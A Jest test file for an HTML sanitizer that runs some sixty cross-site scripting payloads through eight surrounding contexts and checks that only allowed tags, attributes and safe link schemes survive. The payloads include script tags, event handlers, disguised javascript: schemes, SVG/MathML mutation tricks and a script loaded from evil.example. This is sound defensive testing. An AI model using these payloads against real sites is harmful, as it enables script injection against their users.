/**
 * @jest-environment jsdom
 */
import { SANITIZED_TAGS, sanitizeHtml } from './html_sanitizer';

// What a browser would build from the output: every element kept, every attribute and address safe.
function unsafeParts(html: string): string[] {
  // Named rather than counted, so a failing test shows which tags, attributes or addresses were
  // left; an empty list is the pass.
  const found: string[] = [];
  // Parsing the output judges the tree instead of the text, with character references in attribute
  // values already decoded: an href that spells its j as a reference is tested as javascript:.
  const body = new DOMParser().parseFromString(html, 'text/html').body;
  for (const element of Array.from(body.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    // The list is the sanitizer's own, so a tag added there is accepted here without a change to
    // this test.
    if (!SANITIZED_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      const allowed =
        (tag === 'a' && name === 'href') || (tag === 'img' && (name === 'src' || name === 'alt'));
      if (!allowed) found.push(`${tag}[${name}]`);
      // No control character or blank may stand anywhere after the scheme, and a scheme split by
      // one does not match at all. Browsers drop tabs and line breaks inside an address, so the
      // two halves could join up again.
      if (name === 'href' && !/^(https?:|mailto:)[^\u0000-\u0020]*$/i.test(value))
        found.push(`href=${value}`);
      // Pictures are held to https alone, so an http address that passes as a link is reported
      // here.
      if (name === 'src' && !/^https:[^\u0000-\u0020]*$/i.test(value)) found.push(`src=${value}`);
    }
  }
  return found;
}

/**
 * One fixed call shared by the payloads, so that the upper-case context can find ALERT(1) and
 * restore the lower case, without which JavaScript would not know the function.
 */
const SCRIPT = 'alert(1)';
/**
 * Grouped by the way in: script elements, pictures, event and style attributes, disguised link
 * schemes, SVG and MathML content, elements that load or submit, comments and declarations,
 * elements whose content is read as text, and tags cut off before their end. With a repeated src
 * the parser keeps the first, so a good second address must not rescue a bad first one.
 */
const PAYLOADS = [
  `<script>${SCRIPT}</script>`,
  `<SCRIPT SRC=https://evil.example/x.js></SCRIPT>`,
  `<script>${SCRIPT}`,
  `<scr<script>ipt>${SCRIPT}</script>`,
  `<img src=x onerror=${SCRIPT}>`,
  `<img src="https://a.fr/p.png" onerror="${SCRIPT}">`,
  `<img/src="https://a.fr/p.png"/onload="${SCRIPT}">`,
  `<img src="javascript:${SCRIPT}">`,
  `<img src="http://evil.example/p.png">`,
  `<img src="data:image/svg+xml,<svg onload=${SCRIPT}>">`,
  `<img alt=" src=https://a/x.png " src="javascript:x">`,
  `<img src="javascript:x" src="https://a.fr/p.png">`,
  `<p onclick="${SCRIPT}">x</p>`,
  `<p ONMOUSEOVER=${SCRIPT}>x</p>`,
  `<p style="background:url(javascript:${SCRIPT})">x</p>`,
  `<a href="javascript:${SCRIPT}">x</a>`,
  `<a href="JaVaScRiPt:${SCRIPT}">x</a>`,
  `<a href="  javascript:${SCRIPT}">x</a>`,
  `<a href="java\tscript:${SCRIPT}">x</a>`,
  `<a href="java\nscript:${SCRIPT}">x</a>`,
  `<a href="java\u0000script:${SCRIPT}">x</a>`,
  `<a href="&#106;avascript:${SCRIPT}">x</a>`,
  `<a href="&#x6A;&#x61;vascript:${SCRIPT}">x</a>`,
  `<a href="javascript&colon;${SCRIPT}">x</a>`,
  `<a href="vbscript:msgbox(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
  `<a href="https://a.fr" onclick="${SCRIPT}">x</a>`,
  `<a href='https://a.fr' target=_blank>x</a>`,
  `<a href="https://a.fr\\" onclick=\\"${SCRIPT}">x</a>`,
  `<a href=https://a.fr/"onmouseover="${SCRIPT}">x</a>`,
  `<svg onload="${SCRIPT}"><script>${SCRIPT}</script></svg>`,
  `<svg><a xlink:href="javascript:${SCRIPT}"><text>x</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${SCRIPT}>`,
  `<xss:script>${SCRIPT}</xss:script>`,
  `<html:img src=x onerror=${SCRIPT}>`,
  `<iframe src="javascript:${SCRIPT}"></iframe>`,
  `<iframe srcdoc="<script>${SCRIPT}</script>">`,
  `<object data="javascript:${SCRIPT}">`,
  `<embed src="javascript:${SCRIPT}">`,
  `<form action="javascript:${SCRIPT}"><button>x</button></form>`,
  `<input onfocus=${SCRIPT} autofocus>`,
  `<details open ontoggle=${SCRIPT}>`,
  `<body onload=${SCRIPT}>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${SCRIPT}">`,
  `<base href="javascript:${SCRIPT}//">`,
  `<link rel=stylesheet href="javascript:${SCRIPT}">`,
  `<style>@import 'javascript:${SCRIPT}';</style>`,
  `<!--<img src=x onerror=${SCRIPT}>-->`,
  `<!--> <img src=x onerror=${SCRIPT}> -->`,
  `<![CDATA[<img src=x onerror=${SCRIPT}>]]>`,
  `<?xml version="1.0"?><img src=x onerror=${SCRIPT}>`,
  `<!DOCTYPE html><img src=x onerror=${SCRIPT}>`,
  `<noscript><p title="</noscript><img src=x onerror=${SCRIPT}>">`,
  `<textarea><img src=x onerror=${SCRIPT}></textarea>`,
  `<title><img src=x onerror=${SCRIPT}></title>`,
  `<template><img src=x onerror=${SCRIPT}></template>`,
  `<p>&lt;script&gt;${SCRIPT}&lt;/script&gt;</p>`,
  `<<script>script>${SCRIPT}<</script>/script>`,
  `<img src=x onerror=${SCRIPT}`,
  `<a href="https://a.fr/x`,
];
// Where the payload sits in the summary.
const CONTEXTS: [string, (payload: string) => string][] = [
  ['alone', (payload) => payload],
  ['in a paragraph', (payload) => `<p>Bilan ${payload} fin</p>`],
  ['in a div', (payload) => `<div>${payload}</div>`],
  ['in a table cell', (payload) => `<table><tr><td>${payload}</td></tr></table>`],
  ['in a list', (payload) => `<ul><li>${payload}</li></ul>`],
  ['in a link', (payload) => `<a href="https://a.fr">${payload}</a>`],
  ['after an unclosed tag', (payload) => `<b><i>texte ${payload}`],
  ['in upper case', (payload) => payload.toUpperCase().replace(/ALERT\(1\)/g, SCRIPT)],
];
/**
 * Every payload in every context, 60 * 8 = 480 pairs. The first member fills the test's title, the
 * second is the input.
 */
const HOSTILE = CONTEXTS.flatMap(([context, wrap]) =>
  PAYLOADS.map((payload): [string, string] => [`${payload} ${context}`, wrap(payload)]),
);

describe('sanitizeHtml', () => {
  it('has hundreds of hostile inputs to go through', () => {
    // A floor against lists that shrink unnoticed: one context less leaves 420 and passes, two
    // less leave 360 and fail.
    expect(HOSTILE.length).toBeGreaterThanOrEqual(400);
  });

  // A sanitizer that returned nothing would pass this test, so the tables below pin what has to
  // survive.
  it.each(HOSTILE)('leaves nothing that runs of %s', (_name, html) => {
    const clean = sanitizeHtml(html);
    expect(unsafeParts(clean)).toEqual([]);
    // Read again, the output is what it was: nothing in it is taken differently the second time.
    expect(sanitizeHtml(clean)).toBe(clean);
    // What is refused has to vanish without a marker left in the text.
    expect(clean).not.toContain('[removed]');
  });

  // Each row is a name, an input and the exact output. Text in a div becomes paragraphs, cut where
  // a block starts: a, a div with b, then c gives three. A table row becomes one paragraph with
  // its cells joined by a blank. A refused link loses its tag but keeps its text, while a refused
  // picture has none to keep. In the link with a blank, the outer blanks go and the inner one
  // becomes %20; a %20 already there is not encoded again.
  it.each([
    ['two divs as two lines', '<div>a</div><div>b</div>', '<p>a</p><p>b</p>'],
    ['a div holding a div', '<div>a<div>b</div>c</div>', '<p>a</p><p>b</p><p>c</p>'],
    [
      'table rows as lines, cells apart',
      '<table><tr><td>Lundi</td><td>Poisson</td></tr><tr><th>Mardi</th></tr></table>',
      '<p>Lundi Poisson</p><p>Mardi</p>',
    ],
    [
      'headings as blocks of their own',
      '<h1>Titre</h1>texte<h2>Suite</h2>',
      '<h1>Titre</h1>texte<h2>Suite</h2>',
    ],
    ['a heading holding a div', '<h2>Titre<div>texte</div></h2>', '<h2>Titre</h2><p>texte</p>'],
    ['a rule between two texts', 'avant<hr>après', '<p>avant</p><p>après</p>'],
    ['text after an unclosed embed', '<p>a<embed src="x.swf">b</p><p>c</p>', '<p>ab</p><p>c</p>'],
    [
      'text after an unclosed object',
      '<object data="x.swf"><p>repli</p><p>suite',
      '<p>repli</p><p>suite</p>',
    ],
    ['text after stray closing tags', 'a</div>b</span>c', 'abc'],
    ['a "<" in text', '5 < 6 et 7 > 3', '5 &lt; 6 et 7 &gt; 3'],
    ['escaped markup as text', '&lt;b&gt;gras&lt;/b&gt;', '&lt;b&gt;gras&lt;/b&gt;'],
    ['entities and accents', '&eacute;t&eacute; &amp; caf&#233; – déjà', 'été &amp; café – déjà'],
    ['emoji', '<p>Bravo 🎉👍🏽</p>', '<p>Bravo 🎉👍🏽</p>'],
    ['nested lists', '<ul><li>a<ol><li>b</li></ol></li></ul>', '<ul><li>a<ol><li>b</li></ol></li></ul>'],
    [
      'divs in a list item',
      '<ul><li><div>a</div><div>b</div></li></ul>',
      '<ul><li><p>a</p><p>b</p></li></ul>',
    ],
    ['an empty line of an editor', '<p>a</p><p><br></p><p>b</p>', '<p>a</p><p><br></p><p>b</p>'],
    ['a picture whose alt holds an address', '<img alt=" src=https://a/x.png " src="javascript:x">', ''],
    [
      'a link with a blank, encoded',
      '<a href=" https://a.fr/mon bilan.pdf ">x</a>',
      '<a href="https://a.fr/mon%20bilan.pdf">x</a>',
    ],
    [
      'a link as written, query and encoding kept',
      '<a href="https://a.fr/a%20b?x=1&amp;y=%C3%A9#z">x</a>',
      '<a href="https://a.fr/a%20b?x=1&amp;y=%C3%A9#z">x</a>',
    ],
    ['a refused link, its text kept', '<a href="javascript:x()">lien</a>', 'lien'],
    ['a link without address, its text kept', '<a name="x">lien</a>', 'lien'],
    ['an unknown tag, keeping its text', '<font color="red"><p>ok</p></font>', '<p>ok</p>'],
    ['style attributes', '<span style="color:red">ok</span>', '<span>ok</span>'],
  ])('keeps %s', (_name, html, expected) => {
    // The whole string is compared, which also fixes how text is written back: accented letters as
    // themselves, ampersands and angle brackets as entities.
    expect(sanitizeHtml(html)).toBe(expected);
  });

  // Input already within the rules must come back unchanged to the last character, which guards
  // against refusing too much. The http link stays, although an http picture is refused among the
  // payloads above.
  it.each([
    ['formatting', '<p><b>a</b><strong>b</strong><i>c</i><em>d</em><u>e</u><br></p>'],
    [
      'lists and headings',
      '<h1>t</h1><h6>u</h6><ul><li>a</li></ul><ol><li>b</li></ol><blockquote>q</blockquote>',
    ],
    [
      'web and mail links',
      '<a href="https://a.fr/x?y=1">a</a><a href="http://b.fr">b</a><a href="mailto:c@d.fr">c</a>',
    ],
    ['an https picture', '<img src="https://cdn.example/p.png" alt="p">'],
  ])('keeps %s as it is', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });
});
